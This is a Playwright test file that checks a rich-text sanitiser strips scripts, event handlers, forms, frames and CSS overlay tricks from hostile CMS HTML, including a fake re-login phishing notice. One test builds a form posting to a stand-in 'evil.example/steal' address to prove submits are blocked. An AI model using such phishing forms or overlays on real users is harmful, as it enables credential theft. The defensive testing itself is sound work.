import { expect, test } from "@playwright/test";
import { type RunningSandbox, startSandbox } from "../sandbox/server";

// The rich-text probe (built into dist-e2e/) shows hostile CMS HTML through the real sanitiser in Chromium.
let sandbox: RunningSandbox;
test.beforeAll(async () => {
  sandbox = await startSandbox({ port: 0, staticDir: "dist-e2e" });
});
test.afterAll(() => sandbox.close());

test("CMS HTML runs no script or handler and hands only real link taps to the app", async ({ page }) => {
  await page.goto(`${sandbox.url}/rich_text.html`);
  await expect(page.locator("#rule")).toHaveText("退改规则");
  await expect(page.locator("#rule")).toHaveAttribute("style", "line-height: 1.25;");
  await expect(page.locator("#pic")).toHaveCount(1);
  await page.locator("#tap").click();
  await page.locator("#bad").click();
  await page.locator("#good").click();
  await expect(page.locator("#taps")).toHaveText("https://example.com/notice?id=7\n");
  // The broken picture had its chance to fire onerror by now.
  await page.waitForLoadState("networkidle");
  expect(await page.evaluate(() => (window as unknown as { pwned?: string }).pwned)).toBeUndefined();
  expect(await page.locator("#root script, #root [onerror], #root [onclick]").count()).toBe(0);
  expect(await page.locator("#bad").getAttribute("href")).toBeNull();
  expect(page.url()).toBe(`${sandbox.url}/rich_text.html`);
});

test("a phishing notice keeps no form, field, button, style sheet, frame or veil, and nothing submits", async ({
  page,
}) => {
  const foreign: string[] = [];
  page.on("request", (r) => {
    if (r.url().includes("evil.example")) foreign.push(r.url());
  });
  await page.goto(`${sandbox.url}/rich_text.html`);
  await expect(page.locator("#veil")).toHaveText("请重新登录");
  const root = page.locator("#root");
  expect(await root.locator("form, input, button, select, textarea, style, iframe, object").count()).toBe(0);
  // The veil keeps its colour but neither its place over the app nor its picture.
  await expect(page.locator("#veil")).toHaveAttribute("style", /color: rgb\(0, 0, 255\)/);
  const veil = await page.locator("#veil").evaluate((e) => ({
    position: getComputedStyle(e).position,
    zIndex: getComputedStyle(e).zIndex,
    style: e.getAttribute("style"),
  }));
  expect(veil.position).toBe("static");
  expect(veil.zIndex).toBe("auto");
  expect(veil.style).not.toMatch(/url|position|z-index/);
  // Custom properties, var() and escapes go; the colour stays.
  await expect(page.locator("#vars")).toHaveAttribute("style", "color: rgb(0, 128, 0);");
  // The style sheet restyled nothing of the page around the text.
  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe(
    "rgb(255, 0, 0)",
  );
  expect(await page.locator("#taps").evaluate((e) => getComputedStyle(e).display)).toBe("block");
  // A submit reaching the text (from any form) is stopped, and a tap on the veil hands no link over.
  await page.locator("#veil").click();
  const submitted = await page.evaluate(() => {
    const form = document.createElement("form");
    form.action = "https://evil.example/steal";
    document.querySelector("#veil")?.append(form);
    const event = new SubmitEvent("submit", { bubbles: true, cancelable: true });
    return form.dispatchEvent(event);
  });
  expect(submitted).toBe(false);
  await page.waitForLoadState("networkidle");
  expect(foreign).toEqual([]);
  expect(page.url()).toBe(`${sandbox.url}/rich_text.html`);
  await expect(page.locator("#taps")).toHaveText("");
});
